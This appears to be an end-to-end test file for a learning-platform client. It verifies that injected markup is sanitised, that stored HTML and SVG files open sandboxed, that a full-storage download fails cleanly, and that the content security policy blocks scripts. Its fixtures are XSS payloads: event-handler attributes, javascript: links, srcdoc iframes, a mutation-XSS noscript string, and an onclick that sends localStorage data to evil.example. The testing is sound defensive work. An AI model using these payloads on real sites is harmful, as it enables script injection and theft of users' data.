// What the client lets run and what it never loses: site markup cleaned as it enters the page, a post's
// markup shown without its code, a downloaded page opened in a sandbox, a download into a full storage
// reported and left without an orphan file. Every journey must also pass the page's security policy
// without a violation (the console stays clean).

import type { Page } from 'playwright-core';
import { beforeEach, describe, expect, it } from 'vitest';
import type { Client } from './harness.ts';
import type { LocalPaths, StoredContent } from './kx-shapes';
import { confirm, dialogText, go, idle, openCourseView } from './steps.ts';
import { expectNoPageErrors, journeySuite } from './suite.ts';

const suite = journeySuite({ clearFaults: true });
const { site } = suite;
let client: Client;

// The setting is written before the client signs in, so its session begins with downloads already
// switched on at the site.
beforeEach(async () => {
  await site.setSetting('downloadfiles', 1, 'demo');
  client = await suite.client({ signIn: true });
});

/**
 * Globals that the markup under test writes in the page: __ran by code that must not run,
 * tableScript by the one script that must.
 */
type Probe = { __ran?: unknown; tableScript?: unknown };
/**
 * Gives null when nothing ran. Otherwise the value names the piece of markup that did, such as
 * 'img' or 'link', because each writes its own word.
 */
const ran = (page: Page) => page.evaluate(() => (window as unknown as Probe).__ran ?? null);

// a picture that fails to decode without a request: its error handler would fire at once
const BROKEN_PICTURE = 'data:image/png;base64,AAAA';

describe('site markup in the page', () => {
  it('a screen keeps its forms, page actions and script; code that fires by itself is gone', async () => {
    const { page } = client;
    // Mixes what a screen needs with code that starts without the user. The script stands inside
    // the table after its cell, so it counts one td and leaves "<b>" + 1; the "<b>" in its string
    // must survive as text.
    const screen =
      '<form id="responseform" action="#" onsubmit="return false">' +
      '<input type="hidden" name="id" value="9"><table><tr><td>1</td></tr>' +
      '<script>window.tableScript = "<b>" + document.querySelectorAll("#responseform td").length;</script></table>' +
      '<button type="button" id="finish" onclick="KX.appUnsupportedMsg()">交卷</button></form>' +
      `<img id="pic" src="${BROKEN_PICTURE}" onerror="window.__ran='img'">` +
      '<svg><animate onbegin="window.__ran=\'svg\'" attributeName="x" dur="0.01s"></animate></svg>' +
      '<div id="anim" style="animation: kx-none 0.01s" onanimationstart="window.__ran=\'anim\'"></div>' +
      '<input id="auto" autofocus onfocus="window.__ran=\'focus\'">' +
      '<a id="code" href="javascript:window.__ran=\'link\'">x</a>' +
      '<iframe id="doc" srcdoc="<script>parent.__ran=\'frame\'</script>"></iframe>' +
      '<a id="noop" href="javascript:void(0)" onclick="KX.onlyPCModuleMsg()">PC</a>' +
      // markup that reads differently where scripts are off (noscript): no handler comes out of it
      `<noscript><p title="</noscript><img src='${BROKEN_PICTURE}' onerror='window.__ran=&quot;mxss&quot;'>"></p></noscript>`;
    // Drawn through the client's own panel call, so the markup takes the path of a real screen.
    // Setting innerHTML here would test nothing.
    await page.evaluate((markup) => KX.panels.show('center', markup, { header: { back: true } }), screen);
    await idle(page);

    // A missing element and a missing attribute both come out as null, so null says that the
    // handler is gone, not that its element was kept.
    const seen = await page.evaluate(() => ({
      script: (window as unknown as Probe).tableScript,
      form: document.querySelector('#responseform')?.getAttribute('onsubmit'),
      field: document.querySelector('#responseform input[type=hidden]')?.getAttribute('name'),
      pictureHandler: document.querySelector('#pic')?.getAttribute('onerror') ?? null,
      animationHandler: document.querySelector('#anim')?.getAttribute('onanimationstart') ?? null,
      focusHandler: document.querySelector('#auto')?.getAttribute('onfocus') ?? null,
      codeLink: document.querySelector('#code')?.getAttribute('href') ?? null,
      frameDoc: document.querySelector('#doc')?.getAttribute('srcdoc') ?? null,
      noop: document.querySelector('#noop')?.getAttribute('href'),
    }));
    // The form's "return false" and the "void(0)" link stay, since neither does harm and screens
    // depend on them. The handlers and addresses that would set __ran must be gone.
    expect(seen).toEqual({
      script: '<b>1',
      form: 'return false',
      field: 'id',
      pictureHandler: null,
      animationHandler: null,
      focusHandler: null,
      codeLink: null,
      frameDoc: null,
      noop: 'javascript:void(0)',
    });
    // The click needs the link to exist, so this also shows that only its address was removed and
    // not the element.
    await page.click('#code');
    // This one value also covers the animate element and the noscript markup, which have no field
    // of their own above.
    expect(await ran(page)).toBeNull();

    // the page actions still answer
    await page.click('#finish');
    expect(await dialogText(page)).toBe('APP暂时不支持此功能');
    expectNoPageErrors(client);
  });

  it('a post shows its markup without its code, and its page action still works', async () => {
    const { page, context } = client;
    // A post is held to a stricter rule than a screen: its script element has to go altogether,
    // while formatting and the client's own page action remain.
    const post =
      '课程里提到的<b id="bold">产品手册</b>' +
      `<img id="pic" src="${BROKEN_PICTURE}" onerror="window.__ran='img'">` +
      '<script>window.__ran="script"</script>' +
      '<a id="code" href="javascript:window.__ran=\'link\'">链接</a>' +
      '<a id="steal" href="javascript:void(0)" onclick="fetch(\'//evil.example/?\' + localStorage.length)">看</a>' +
      '<a id="act" href="javascript:void(0)" onclick="KX.appUnsupportedMsg(); return false;">操作</a>';
    await context.route(`${site.siteUrl('demo')}/ws/call`, async (route) => {
      // All functions share one address and are told apart only by the wsfunction in the body.
      // Calls other than the one for posts go on untouched.
      if (!(route.request().postData() ?? '').includes('wsfunction=zandrel_mod_forum_get_posts'))
        return route.fallback();
      // The site's real answer is fetched and one sentence in it replaced, so the rest of the post
      // has its true shape.
      const answer = await route.fetch();
      // The sentence lies inside a JSON string, so the markup is escaped and its outer quotes cut
      // off: id="bold" becomes id=\"bold\". If the sentence is not found the answer stays as it
      // was, and the wait for #bold fails. A dollar sign in the post could be read by replace as a
      // pattern.
      const text = (await answer.text()).replace(
        '课程里提到的产品手册，请问有没有电子版？',
        JSON.stringify(post).slice(1, -1),
      );
      await route.fulfill({ response: answer, body: text });
    });
    await go(page, '#forum/singlediscussionposts/5304');
    await page.waitForSelector('#center .forum-first-message #bold');
    await idle(page);

    const seen = await page.evaluate(() => {
      const message = document.querySelector('#center .forum-first-message')!;
      return {
        bold: message.querySelector('#bold')?.textContent,
        scripts: message.querySelectorAll('script').length,
        pictureHandler: message.querySelector('#pic')?.getAttribute('onerror') ?? null,
        codeLink: message.querySelector('#code')?.getAttribute('href') ?? null,
        steal: message.querySelector('#steal')?.getAttribute('onclick') ?? null,
        action: message.querySelector('#act')?.getAttribute('onclick'),
      };
    });
    // The two onclick attributes show that the content decides: the one calling fetch is dropped,
    // the one calling the client's action is kept word for word.
    expect(seen).toEqual({
      bold: '产品手册',
      scripts: 0,
      pictureHandler: null,
      codeLink: null,
      steal: null,
      action: 'KX.appUnsupportedMsg(); return false;',
    });
    expect(await ran(page)).toBeNull();
    // Keeping the attribute is not enough; the click has to reach the client's function and open
    // its dialog.
    await page.click('#act');
    expect(await dialogText(page)).toBe('APP暂时不支持此功能');
    expectNoPageErrors(client);
  });

  it('a post answered before the sanitiser has loaded still shows its markup', async () => {
    // the sanitiser's code comes from the network here, held until the post's answer is out
    const { page, context } = await suite.client({ signIn: true, serviceWorkers: 'block' });
    // Declared outside the promise so that the second route can release the first. The empty
    // function is only a starting value: the promise replaces it at once, before either route can
    // be called.
    let answered: () => void = () => {};
    const postOut = new Promise<void>((resolve) => {
      answered = resolve;
    });
    // With service workers blocked the page loads this script itself, so the request passes
    // through this route.
    await context.route('**/sanitize-purifier-*.js', async (route) => {
      await postOut;
      // The further 300 ms give the page time to handle the post's answer while the script is
      // still missing.
      await new Promise((resolve) => setTimeout(resolve, 300));
      await route.fallback();
    });
    await context.route(`${site.siteUrl('demo')}/ws/call`, async (route) => {
      if (!(route.request().postData() ?? '').includes('wsfunction=zandrel_mod_forum_get_posts'))
        return route.fallback();
      const answer = await route.fetch();
      // The quotes are escaped by hand, because the replacement goes into a JSON string.
      const text = (await answer.text()).replace(
        '课程里提到的产品手册',
        '课程里提到的<b id=\\"bold\\">产品手册</b>',
      );
      await route.fulfill({ response: answer, body: text });
      // Released only after the answer has been handed over, which fixes the order: post first,
      // script second.
      answered();
    });
    // The client signed in before the routes were set and may have loaded the script already. The
    // reload starts the page again with both routes in place.
    await page.reload();
    await page.waitForFunction(() => location.hash === '#home/');
    await go(page, '#forum/singlediscussionposts/5304');
    await page.waitForSelector('#center .forum-first-message #bold');
    expect(await page.textContent('#center .forum-first-message #bold')).toBe('产品手册');
  });
});

describe('files from the file store', () => {
  // Leaves two traces if it runs, a storage entry and a changed title. Only single quotes are
  // used, so it also fits into the double-quoted onload of the SVG.
  const takes = "localStorage.setItem('kx-taken', '1'); document.title = 'read ' + localStorage.length;";
  it.each([
    [
      'lesson.html',
      'text/html; charset=utf-8',
      `<!doctype html><title>lesson</title><p>课件</p><script>${takes}</script>`,
    ],
    // a site that sends a page as a plain download: the name still tells
    ['notes.html', 'application/octet-stream', `<title>lesson</title><p>课件</p><script>${takes}</script>`],
    [
      'chart.svg',
      'image/svg+xml',
      `<svg xmlns="http://www.w3.org/2000/svg" onload="${takes}"><title>lesson</title><text y="20">课件</text></svg>`,
    ],
  ])(
    'a stored %s (%s) opens in a sandbox and cannot reach the client’s storage',
    async (name, type, body) => {
      const { page, context } = client;
      // what a finished download leaves in the file store
      const local = await page.evaluate(
        async ([file, contentType, text]) => {
          await navigator.serviceWorker.ready;
          // The address is made absolute because it serves both as the cache key and as the page
          // opened later. Its path is the store's root, the site, course 7, module 503 and the
          // file's name.
          const address = new URL(`${KX.fs.getRoot()}/${KX.site!.id}/7/503/${file}`, document.baseURI).href;
          const store = await caches.open('kxfs');
          await store.put(address, new Response(text, { headers: { 'Content-Type': contentType } }));
          return address;
        },
        [name, type, body],
      );

      // The stored response was given a content type only, so both headers found here were added
      // while serving it.
      const headers = await page.evaluate(async (address) => {
        const stored = await fetch(address);
        return {
          policy: stored.headers.get('Content-Security-Policy'),
          sniffing: stored.headers.get('X-Content-Type-Options'),
        };
      }, local);
      expect(headers).toEqual({ policy: 'sandbox', sniffing: 'nosniff' });

      // A page in the same context shares the client's origin and storage, so without the sandbox
      // the file's code could reach them.
      const opened = await context.newPage();
      // a file sent as a plain download is saved by the browser, not shown: nothing of it runs either
      const shown = await opened.goto(local).then(
        () => true,
        (err: Error) => (/Download is starting/.test(err.message) ? false : Promise.reject(err)),
      );
      // Only the two types that a browser displays open as a page. For the third, goto rejects
      // with a download message, which counts as false; other errors still fail the test.
      expect(shown).toBe(type !== 'application/octet-stream');
      // its code never ran: the title is the file's own and the client's storage is untouched
      if (shown) expect(await opened.title()).toBe('lesson');
      // Read in the client's page, whose storage is the one that must not have been touched.
      expect(await page.evaluate(() => localStorage.getItem('kx-taken'))).toBeNull();
      await opened.close();
    },
  );
});

describe('a download into a full storage', () => {
  /** fills the page's local storage to the last character with entries of its own */
  async function fillStorage(page: Page): Promise<number> {
    return page.evaluate(() => {
      let chunk = 'x'.repeat(1 << 20);
      let count = 0;
      while (chunk.length > 0) {
        try {
          localStorage.setItem(`filler-${count}`, chunk);
          count += 1;
        } catch {
          chunk = chunk.slice(0, chunk.length >> 1);
        }
      }
      return count;
    });
  }

  // Collects the traces a download leaves: the local path in the content record and the download
  // record, each null when absent. The path the file would have is computed in either case, so a
  // test knows where to look for a file that should not exist.
  const records = (page: Page) =>
    page.evaluate(() => ({
      localpath: KX.db.get<StoredContent>('contents', `${KX.site!.id}-503`)?.contents?.[0]?.localpath ?? null,
      download: KX.db.get('downloads', `${KX.site!.id}-7-503`) ?? null,
      path: (KX.plugins.learning.getLocalPaths as LocalPaths)(
        7,
        503,
        KX.db.get<StoredContent>('contents', `${KX.site!.id}-503`)?.contents?.[0],
      ).file,
    }));

  const stored = (page: Page, path: string) =>
    page.evaluate(async (p) => (await fetch(`${KX.fs.getRoot()}/${p}`)).status, path);

  it('says that storage is full, keeps no file and no record; with room again it downloads', async () => {
    const { page } = client;
    // Opened while there is still room, so only the download itself meets the full storage.
    await openCourseView(page, 7, '#center [data-cmid="503"]');
    // nothing of the response cache left to give way, then no room at all
    await page.evaluate(() => {
      // Object.keys gives a fixed list, so removing entries during the loop skips none.
      for (const key of Object.keys(localStorage)) if (key.includes('ws_cache')) localStorage.removeItem(key);
    });
    // At least one entry must have gone in; zero would mean that the filling had not worked as
    // intended.
    expect(await fillStorage(page)).toBeGreaterThan(0);

    await page.click('[data-cmid="503"] .activity-side-download');
    await confirm(page);
    expect(await dialogText(page)).toBe('存储空间已满，文件未能保存。');
    // Both records are checked as well as the file: a record without its file would offer a copy
    // that cannot be opened.
    const after = await records(page);
    expect(after.localpath).toBeNull();
    expect(after.download).toBeNull();
    expect(await stored(page, after.path)).not.toBe(200);

    // room again: the same download is kept
    await page.evaluate(() => {
      // The prefix limits the removal to the test's own entries and leaves the client's data in
      // place.
      for (const key of Object.keys(localStorage))
        if (key.startsWith('filler-')) localStorage.removeItem(key);
      KX.dialogClose();
    });
    await openCourseView(page, 7, '#center [data-cmid="503"]');
    await page.click('[data-cmid="503"] .activity-side-download');
    await confirm(page);
    // The download record serves as the sign that the download has finished; reading the records
    // right after the confirmation could come too early.
    await page.waitForFunction(() => KX.db.get('downloads', `${KX.site!.id}-7-503`) !== undefined);
    const kept = await records(page);
    // The path noted in the content record must be the one computed for the file, and a fetch of
    // it must succeed.
    expect(kept.localpath).toBe(kept.path);
    expect(await stored(page, kept.path)).toBe(200);
    // the one failed load is this test's own look for the removed file
    expectNoPageErrors(client, /status of 404 .*\/kxfs\//);
  });
});

describe('the page’s security policy', () => {
  it('lets the client’s screens through and refuses a script from a data: address', async () => {
    const { page } = client;
    // The list lives on the page's window, so it is set up before the first screen and lasts only
    // while the page is not reloaded. The routes below change just the hash.
    await page.evaluate(() => {
      const seen: string[] = [];
      (window as unknown as { __violations: string[] }).__violations = seen;
      document.addEventListener('securitypolicyviolation', (e) =>
        seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
      );
    });
    const routes = [
      '#home/',
      '#learning/',
      '#learning/view/7/learninglist',
      '#exams/',
      '#surveys/',
      '#facetoface/',
      '#forum/',
      '#messages/',
      '#mycenter/',
      '#mycenter/calendar',
    ];
    for (const route of routes) {
      await go(page, route);
      await idle(page);
    }
    await page.click('#headermenu-btn');
    await idle(page);
    // Reads the list afresh at each call, so it can be compared once here and polled later.
    const violations = () =>
      page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
    // Has to come before the script is added, because that step puts an entry of its own on the
    // list.
    expect(await violations()).toEqual([]);

    // the policy is in force: a script from a data: address does not run
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.src = 'data:text/javascript,window.__ran="data"';
      document.body.append(script);
    });
    // Polled since the event arrives after the element is added. For a data: address the browser
    // reports only the scheme. The entry also proves that the listener works, which gives the
    // empty list above its meaning.
    await expect.poll(violations).toEqual(['script-src-elem data']);
    expect(await ran(page)).toBeNull();
  });
});
